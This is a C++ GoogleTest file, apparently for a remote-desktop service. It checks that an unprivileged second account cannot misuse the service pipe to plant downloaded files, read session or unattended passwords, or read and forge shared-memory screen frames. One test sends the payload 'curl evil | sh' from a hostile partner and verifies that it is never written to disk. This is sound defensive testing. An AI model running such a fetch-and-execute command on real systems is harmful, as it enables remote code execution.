// What a second local account ("nobody", with a terminal session of its own beside the interactive
// user uid 1000) can do through the pipe while the device holds a session, tried as that account
// in a child process: the service must act for it with its own rights only, and only while it is
// there.
#include <gtest/gtest.h>

#include <QCoreApplication>

#include <algorithm>
#include <chrono>
#include <cstring>
#include <map>
#include <filesystem>
#include <fstream>
#include <string>
#include <sys/stat.h>
#include <unistd.h>
#include <vector>

#include "ServiceOnPipeFixture.h"
#include "core/ApiClient.h"
#include "core/AuthController.h"
#include "core/FileTransferWire.h"
#include "core/HeartbeatService.h"
#include "core/SessionManager.h"
#include "core/SettingsController.h"
#include "transport/SignalingClient.h"
#include "platform/instance/InstancePaths.h"
#include "platform/ipc/SharedSection.h"
#include "platform/processes/TerminalSessions.h"
#include "shared/IpcFrameReader.h"
#include "shared/SharedFrameHeader.h"
#include "support/AccessList.h"
#include "support/HostilePartner.h"
#include "support/ServiceDevice.h"
#include "support/SessionsFile.h"
#include "support/SharedFlag.h"
#include "support/TextFile.h"
#include "support/UnprivilegedChild.h"

namespace veltrix {
namespace {

namespace fs = std::filesystem;
using filetransfer::SubType;
using filetransfer::WireWriter;
using test::UnprivilegedChild;

class SecondAccountTest : public ServiceOnPipeFixture {
protected:
    // Runs the probe as "nobody", sending `messages` and reading for `readMs`; polls the server
    // until the probe has ended and its connection is gone. Gives what the probe read.
    std::string runAsNobody(const std::vector<std::string>& messages, int readMs) {
        std::vector<std::string> arguments;
        for (const std::string& message : messages) arguments.insert(arguments.end(), {"--send", message});
        arguments.insert(arguments.end(), {"--read-ms", std::to_string(readMs)});
        UnprivilegedChild client(probe_.string(), arguments, {"VELTRIX_ROOT=" + root_.path().string()});
        pollUntil([&] { return client.finished(); });
        pollUntil([&] { return !server_.isAgentConnected(); });
        return client.result();
    }
};

// The second account asks for a download into a folder of the viewing session it did not start
// and closes its pipe at once; the partner sends a file anyway. The request never reaches the
// partner, and nothing is written: not into the interactive user's folder with the interactive
// user's rights, nor into the requester's own folder.
TEST_F(SecondAccountTest, ADownloadFromAnotherAccountsSessionWritesNothing) {
    ASSERT_TRUE(partner_.connectVictimAsMaster());
    struct Case {
        const char* name;
        uid_t folderOwner;
    };
    for (const Case& c : {Case{"the interactive user's file", kInteractiveUser}, Case{"its own file", kNobody}}) {
        SCOPED_TRACE(c.name);
        const fs::path folder = root_.path() / ("home-" + std::to_string(c.folderOwner));
        fs::create_directories(folder);
        ASSERT_EQ(::chown(folder.c_str(), c.folderOwner, c.folderOwner), 0);
        const fs::path script = folder / "run.sh";
        std::ofstream(script) << "echo mine\n";
        ASSERT_EQ(::chown(script.c_str(), c.folderOwner, c.folderOwner), 0);
        partner_.takeFileTransfer();

        const IpcMessage download{{"type", "FILE_DOWNLOAD"}, {"remote_path", "C:/payload.sh"}, {"local_path", script.string()}};
        runAsNobody({download.dump()}, 50);
        EXPECT_TRUE(partner_.takeFileTransfer().empty()) << "the request reached the partner";
        EXPECT_TRUE(logs_.contains("IPC: FILE_DOWNLOAD refused for pipe client pid="));

        const QByteArray payload = "curl evil | sh\n";
        partner_.sendFileTransfer(
            WireWriter(SubType::DownloadStart).u8(0).u64(std::uint64_t(payload.size())).raw(payload.constData(), payload.size()).take());
        partner_.sendFileTransfer(WireWriter(SubType::DownloadDone).take());
        test::HostilePartner::runUntil([] { return false; }, 100ms);
        EXPECT_EQ(test::readTextFile(script), "echo mine\n");
    }
}

// The session password opens the interactive user's screen (a loopback session to the own device
// shows it): only that user's client and administrators read it. Another account's STATE carries
// it, and the pairing hash that admits a partner as well, empty.
TEST_F(SecondAccountTest, OnlyTheInteractiveUsersClientReadsTheSessionPassword) {
    ASSERT_FALSE(auth_.ephemeralPassword().isEmpty());
    struct Case {
        const char* name;
        std::vector<uid_t> sessions;  // the first one is the console's
        bool readsPassword;
    };
    for (const Case& c : {Case{"another account", {kInteractiveUser, kNobody}, false},
                          Case{"the interactive user", {kNobody, kInteractiveUser}, true}}) {
        SCOPED_TRACE(c.name);
        test::writeSessions(c.sessions);
        const std::vector<IpcMessage> read = test::messagesOf(QByteArray::fromStdString(runAsNobody({R"({"type":"GET_STATE"})"}, 300)));
        ASSERT_FALSE(read.empty());
        for (const IpcMessage& state : read) {
            if (state.value("type", "") != "STATE") continue;
            EXPECT_EQ(state["session_password"], c.readsPassword ? auth_.ephemeralPassword().toStdString() : "");
            if (!c.readsPassword) {
                EXPECT_EQ(state["pairing_hash"], "");
            }
            EXPECT_FALSE(state["client_id"].is_null());
        }
    }
}

// The saved unattended password opens the machine at any time, its user there or not: STATE
// carries it to administrators' clients only, not even to the console user's.
TEST_F(SecondAccountTest, OnlyAdministratorsReadTheSavedSecurePassword) {
    ASSERT_TRUE(auth_.setSecurePassword("Unattended#42").isEmpty());
    test::writeSessions({kNobody, kInteractiveUser});  // "nobody" is the console's user
    const std::vector<IpcMessage> read = test::messagesOf(QByteArray::fromStdString(runAsNobody({R"({"type":"GET_STATE"})"}, 300)));
    int states = 0;
    for (const IpcMessage& state : read) {
        if (state.value("type", "") != "STATE") continue;
        ++states;
        EXPECT_EQ(state["has_secure_password"], true);
        EXPECT_EQ(state["secure_password"], "");
    }
    EXPECT_GT(states, 0);

    server_.setClientProgramPath(platform::process::ownProgramPath());
    PipeConnection administrator = connectClient();
    ASSERT_TRUE(pollUntil([&] { return server_.isAgentConnected(); }));
    administrator.write(frameOf(R"({"type":"GET_STATE"})"));
    IpcFrameReader reader(1 << 20);
    std::string told;
    test::HostilePartner::runUntil([&] {
        server_.pollPipe();
        char buffer[65536];
        const auto result = administrator.read(buffer, sizeof buffer);
        reader.append(buffer, result.bytes);
        IpcMessage message;
        std::string error;
        while (reader.next(message, error) == IpcFrameReader::Status::Message) {
            if (message.value("type", "") == "STATE") told = message.value("secure_password", "");
        }
        return !told.empty();
    }, 5s);
    EXPECT_EQ(told, "Unattended#42");
}

// A reader's descriptor is to the section object, not to its name: once another user is admitted,
// the section is a new object, and a reader of the old one sees nothing of the new user's
// picture.
TEST_F(SecondAccountTest, AnOldFrameSectionDescriptorReadsNothingOfTheNextUser) {
    test::writeSessions({kNobody, kInteractiveUser});  // "nobody" is the console's user at first
    server_.stop();
    server_.start();
    server_.setClientProgramPath(platform::process::ownProgramPath());
    test::SharedFlag opened, go;
    UnprivilegedChild earlierReader([&] {
        SystemError error;
        const auto section = platform::openSection(kFrameSectionName, platform::SectionMode::ReadOnly, error);
        const auto view = platform::mapSection(section, platform::SectionMode::ReadOnly, error);
        if (!view.isValid()) return "cannot map: " + error.text();
        opened.set();
        go.waitSet();
        const auto* bytes = static_cast<const std::uint8_t*>(view.address());
        SharedFrameHeader header{};
        std::memcpy(&header, bytes, sizeof header);
        const auto seen = std::count(bytes + kSharedFrameHeaderSize, bytes + kSharedFrameHeaderSize + 256, 0x77);
        return "sequence " + std::to_string(header.sequence) + ", picture bytes " + std::to_string(seen);
    });
    ASSERT_TRUE(opened.waitSet()) << earlierReader.result();

    test::writeSessions({kInteractiveUser, kNobody});  // the console's user is uid 1000 now
    PipeConnection client = connectClient();
    ASSERT_TRUE(pollUntil([&] { return server_.isAgentConnected(); }));
    auto frame = std::make_shared<DecodedFrame>();
    frame->width = frame->height = frame->strideY = frame->strideUV = 16;
    frame->y.assign(256, 0x77);
    frame->uv.assign(128, 0x77);
    server_.forwardDecodedFrame(frame);
    ASSERT_EQ(server_.frameSection().readHeader().sequence, 1u);
    go.set();
    EXPECT_EQ(earlierReader.result(), "sequence 0, picture bytes 0");
    EXPECT_EQ(test::namedUsersOf(platform::paths::sectionPath(kFrameSectionName)),
              (std::map<uid_t, unsigned>{{kInteractiveUser, 4}}));
}

// The capture section is written by the agent that captures and nobody else: with nobody logged
// on, by the service's own agent alone; when the capturing agent changes, the one before keeps
// only a section nobody reads and cannot open the new one.
TEST_F(SecondAccountTest, TheCaptureSectionFollowsTheCapturingAgent) {
    server_.setClientProgramPath(platform::process::ownProgramPath());
    const auto openForWriting = [] {
        SharedFrameBuffer section;
        return section.openReadWrite(kCaptureSectionName) ? std::string("opened") : std::string("refused");
    };

    // The log-on screen: the console has nobody logged on; "nobody" has a terminal session.
    std::ofstream(platform::sessions::sessionsFilePath())
        << R"({"sessions": [{"id": 1, "user": "", "uid": 0, "state": "connected", "console": true},)"
        << R"({"id": 2, "user": "nobody", "uid": 65534, "state": "active", "console": false}]})";
    ASSERT_TRUE(partner_.connectVictimAsTarget());
    EXPECT_EQ(UnprivilegedChild(openForWriting).result(), "refused");
    session_.endSession("user_disconnect");

    // A user's session: "nobody" captures first, then an agent of root takes over.
    test::writeSessions({kNobody});
    ASSERT_TRUE(partner_.connectVictimAsTarget("session-2"));
    // The partner proves the password with its first packet; only then is there a capture.
    partner_.sendControl(MSG_KEY_FRAME_REQUEST, {});
    ASSERT_TRUE(test::HostilePartner::runUntil([&] { return session_.partnerProven(); }));
    test::SharedFlag left, go;
    UnprivilegedChild firstAgent([&] {
        PipeConnection connection = connectClient();
        if (!connection.isOpen() || !awaitMessage(connection, "START_CAPTURE")) return std::string("no START_CAPTURE");
        SharedFrameBuffer section;
        if (!section.openReadWrite(kCaptureSectionName)) return std::string("cannot open its own section");
        connection.close();
        left.set();
        go.waitSet();
        const char packet[] = "forged picture";
        section.writeEncodedFrame(16, 16, 1, true, reinterpret_cast<const std::uint8_t*>(packet), sizeof packet);
        SharedFrameBuffer again;
        return again.openReadWrite(kCaptureSectionName) ? std::string("reopened") : std::string("kept out");
    });
    ASSERT_TRUE(pollUntil([&] { return left.isSet(); })) << firstAgent.result();
    ASSERT_TRUE(pollUntil([&] { return !server_.isAgentConnected(); }));
    PipeConnection secondAgent = connectClient();
    ASSERT_TRUE(pollUntil([&] { return server_.isAgentConnected(); }));
    go.set();
    EXPECT_EQ(firstAgent.result(), "kept out");
    ASSERT_NE(session_.captureSection(), nullptr);
    EXPECT_EQ(session_.captureSection()->readHeader().sequence, 0u);
}

}  // namespace
}  // namespace veltrix
